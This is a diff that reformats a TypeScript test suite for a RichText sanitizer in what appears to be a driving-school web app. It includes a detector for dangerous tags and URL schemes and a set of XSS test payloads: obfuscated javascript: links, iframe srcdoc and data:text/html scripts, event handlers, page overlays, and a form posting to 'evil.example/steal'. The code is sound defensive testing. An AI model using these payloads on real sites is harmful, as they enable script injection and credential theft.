@@ -16,15 +16,19 @@ const DANGEROUS_ADDRESS = /^\s*(?:java\s*script|vbscript|data):/i
 // Everything the rendered tree still holds that could run or load something.
 function threats(root: HTMLElement): string[] {
   const found: string[] = []
-  for (const el of root.querySelectorAll("*")) {
+  for (const el of root.querySelectorAll('*')) {
     const tag = el.tagName.toLowerCase()
-    if (['script', 'iframe', 'object', 'embed', 'form', 'style', 'svg', 'link', 'meta', 'base'].includes(tag)) found.push(`<${tag}>`)
+    if (['script', 'iframe', 'object', 'embed', 'form', 'style', 'svg', 'link', 'meta', 'base'].includes(tag))
+      found.push(`<${tag}>`)
     for (const attr of el.attributes) {
       if (HANDLER.test(attr.name)) found.push(`${tag}[${attr.name}]`)
       if (['href', 'src', 'action', 'formaction', 'poster', 'srcdoc', 'xlink:href'].includes(attr.name)) {
         // eslint-disable-next-line no-control-regex -- browsers drop these inside a scheme
         const plain = attr.value.replace(/[\u0000-\u0020]/g, '')
-        if (attr.name === 'srcdoc' || (DANGEROUS_ADDRESS.test(plain) && !(tag === 'img' && /^data:image\//.test(plain)))) {
+        if (
+          attr.name === 'srcdoc' ||
+          (DANGEROUS_ADDRESS.test(plain) && !(tag === 'img' && /^data:image\//.test(plain)))
+        ) {
           found.push(`${tag}[${attr.name}=${attr.value}]`)
         }
       }
@@ -43,13 +47,19 @@ describe('RichText', () => {
     ['a javascript: link hidden by a tab entity', '<a href="java&#09;script:alert(1)">看看</a>'],
     ['a javascript: link in upper case with spaces', '<a href=" JaVaScRiPt:alert(1)">看看</a>'],
     ['a frame with its own document', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
-    ['a style sheet that covers the page', '<style>body:after{content:"";position:fixed;inset:0;z-index:9999}</style><p>正文</p>'],
+    [
+      'a style sheet that covers the page',
+      '<style>body:after{content:"";position:fixed;inset:0;z-index:9999}</style><p>正文</p>',
+    ],
     ['an inline overlay', '<div style="position:fixed;top:0;left:0;z-index:9999;background:url(x.png)">点我领奖</div>'],
     ['a data: page as a link', '<a href="data:text/html,<script>alert(1)</script>">打开</a>'],
     ['a data: page as a video', '<video src="data:text/html,<script>alert(1)</script>"></video>'],
     ['a script element', '<p>简介</p><script>alert(1)</script>'],
     ['an object and an embed', '<object data="x.swf"></object><embed src="x.swf">'],
-    ['a form posting elsewhere', '<form action="https://evil.example/steal"><input name="code"><button>提交</button></form>'],
+    [
+      'a form posting elsewhere',
+      '<form action="https://evil.example/steal"><input name="code"><button>提交</button></form>',
+    ],
     ['a handler on a paragraph', '<p onclick="alert(1)" onmouseover="alert(2)">简介</p>'],
     ['a class borrowed from the app', '<div class="van-overlay" id="app">遮罩</div>'],
   ])('should leave nothing dangerous of %s', (_, html) => {
@@ -65,7 +75,10 @@ describe('RichText', () => {
     )
     expect(root.textContent).toContain('临江万里驾校成立于1996年。')
     const pictures = [...root.querySelectorAll('img')]
-    expect(pictures.map((p) => p.getAttribute('src'))).toEqual(['/static/img/school-1-intro.png', 'data:image/png;base64,iVBORw0KGgo='])
+    expect(pictures.map((p) => p.getAttribute('src'))).toEqual([
+      '/static/img/school-1-intro.png',
+      'data:image/png;base64,iVBORw0KGgo=',
+    ])
     expect(pictures.every((p) => p.getAttribute('loading') === 'lazy')).toBe(true)
     expect(root.querySelector('strong')?.textContent).toBe('安全第一')
     expect(root.querySelector('em')).not.toBeNull()
